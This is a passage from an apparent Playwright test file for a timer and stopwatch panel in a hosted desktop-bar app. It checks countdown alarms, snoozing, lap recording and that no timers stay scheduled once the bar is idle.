  };`;

test('hosted: the Timer tab counts down to the alarm card, snoozes and is done', async () => {
  const page = await open('/', { host: {}, clock: true, init: COUNT_AUDIO });
  await openPanel(page);
  await showTab(page, 'Timer');
  await shot(page, 'panel-timer');
  await page.click('.preset >> text="1 min"');
  await page.click('.timer-controls >> text="Start"');
  check((await page.textContent('.big-clock')) === '1:00', 'not started at 1:00');
  // Skip to the last three seconds, then let them run.
  await page.clock.fastForward(57_000);
  await until(async () => (await page.textContent('.big-clock')) === '0:03', async () => `clock ${await page.textContent('.big-clock')}`);
  check(/^1-minute timer, ends at /.test(await page.textContent('.timer-caption')), 'caption');
  await shot(page, 'panel-timer-running');
  await page.clock.fastForward(3_000);
  await until(async () => (await mode(page)) === 'alarm', 'no alarm after the countdown');
  check((await page.textContent('.card-alarm .card-title')) === "Time's up", 'alarm title');
  check((await page.textContent('.card-alarm .card-body')) === '1-minute timer', 'alarm body');
  // The host plays the chime; the page opens no audio output of its own.
  const chimes = () => page.evaluate(() => window.__fakeHost.callsOf('play_chime').length);
  check((await chimes()) === 1, `chimes asked of the host: ${await chimes()}`);
  check((await page.evaluate(() => window.__audioOutputs)) === 0, 'the page opened an audio output');
  await shot(page, 'panel-timer-alarm');

  await page.click('role=button[name="+1 min"]');
  await until(async () => (await mode(page)) === 'expanded', 'panel not back after +1 min');
  check(/^(1:00|0:59)$/.test(await page.textContent('.big-clock')), 'snooze is not a minute');
  await page.clock.fastForward(60_000);
  await until(async () => (await mode(page)) === 'alarm', 'snooze did not ring');
  check((await chimes()) === 2, `chimes asked of the host after the snooze: ${await chimes()}`);
  await page.click('role=button[name="Done"]');
  await until(async () => (await mode(page)) === 'expanded', 'panel not back after Done');
  check((await page.textContent('.timer-caption')) === 'Pick a length, then start', 'not idle after Done');

  await done(page);
});

test('hosted: the stopwatch records laps, newest first, and the Timer tab shows it runs', async () => {
  const page = await open('/', { host: {}, clock: true });
  await openPanel(page);
  await showTab(page, 'Timer');
  await page.click('.segment >> text="Stopwatch"');
  // The page's clock stands still between the clicks and moves only as the test says.
  await page.clock.pauseAt(Date.now() + 1_000);
  await page.click('.timer-controls >> text="Start"');
  await page.clock.runFor(1_000);
  await page.click('.timer-controls >> text="Lap"');
  await page.clock.runFor(1_500);
  await page.click('.timer-controls >> text="Lap"');
  const laps = await page.$$eval('.lap', (els) =>
    els.map((e) => [...e.children].map((c) => c.textContent)),
  );
  check(laps.length === 2 && laps[0][0] === 'Lap 2' && laps[1][0] === 'Lap 1', `laps ${JSON.stringify(laps)}`);
  const tenths = (t) => Number(t.replace(/^0:/, ''));
  check(tenths(laps[0][1]) === 1.5 && tenths(laps[0][2]) === 2.5, `lap 2 ${laps[0]}`);
  check(laps[1][1] === laps[1][2], 'the first split is its own time');
  check((await page.$('.tab-dot')) === null, 'dot on the open Timer tab');
  await shot(page, 'panel-stopwatch');
  await showTab(page, 'Home');
  check(await page.$('.tab-dot[aria-label="running"]'), 'no running dot');
  await done(page);
});

// Counts the timers, intervals and animation frames the page has pending.
const TIMER_PROBE = `(() => {
  const live = { timeouts: new Set(), intervals: new Set(), frames: new Set() };
  const { setTimeout: st, clearTimeout: ct, setInterval: si, clearInterval: ci } = window;
  const raf = window.requestAnimationFrame.bind(window);
  const caf = window.cancelAnimationFrame.bind(window);
  window.setTimeout = (f, ms, ...a) => {
    const id = st(() => { live.timeouts.delete(id); typeof f === 'function' && f(...a); }, ms);
    live.timeouts.add(id);
    return id;
  };
  window.clearTimeout = (id) => { live.timeouts.delete(id); ct(id); };
  window.setInterval = (f, ms, ...a) => { const id = si(f, ms, ...a); live.intervals.add(id); return id; };
  window.clearInterval = (id) => { live.intervals.delete(id); ci(id); };
  window.requestAnimationFrame = (f) => {
    const id = raf((t) => { live.frames.delete(id); f(t); });
    live.frames.add(id);
    return id;
  };
  window.cancelAnimationFrame = (id) => { live.frames.delete(id); caf(id); };
  window.__pendingTimers = () => [live.timeouts.size, live.intervals.size, live.frames.size].join('/');
})();`;

// Once the bar's last spring has come to rest, nothing at all stays scheduled for a second.
async function stillAfterSettling(page, when) {
  await page.waitForFunction(() => window.__pendingTimers() === '0/0/0', null, { timeout: 3000 }).catch(() => {});
  for (let i = 0; i < 5; i++) {
    const now = await page.evaluate(() => window.__pendingTimers());
    check(now === '0/0/0', `${when}: timeouts/intervals/frames pending ${now}`);
    await page.waitForTimeout(200);
  }
}

test('hosted: nothing is scheduled while the bar is closed and nothing counts', async () => {
  const page = await open('/', { host: {}, init: TIMER_PROBE });
  const pending = () => page.evaluate(() => window.__pendingTimers());
  await stillAfterSettling(page, 'closed at start');
  await openPanel(page);
  await showTab(page, 'Timer');
  await page.click('.segment >> text="Stopwatch"');
  await page.click('.timer-controls >> text="Start"');
  await page.evaluate(() => window.__fakeHost.emit('nubo:hover', false));
  await until(async () => (await mode(page)) === 'timer', 'no compact clock while the stopwatch runs');
  // Once the panel's closing has settled, the stopwatch's refresh is the one interval left.
  await until(async () => (await pending()).split('/')[1] === '1', async () => `stopwatch refresh: ${await pending()}`);
  await openPanel(page);
  await showTab(page, 'Timer');
  await page.click('.timer-controls >> text="Pause"');
  await page.click('.timer-controls >> text="Reset"');
  await page.evaluate(() => window.__fakeHost.emit('nubo:hover', false));
  await until(async () => (await mode(page)) === 'idle', 'not idle');
  await stillAfterSettling(page, 'closed again');
  await done(page);
});

await runTests(tests, { browser, server, shots, only: process.env.ONLY });
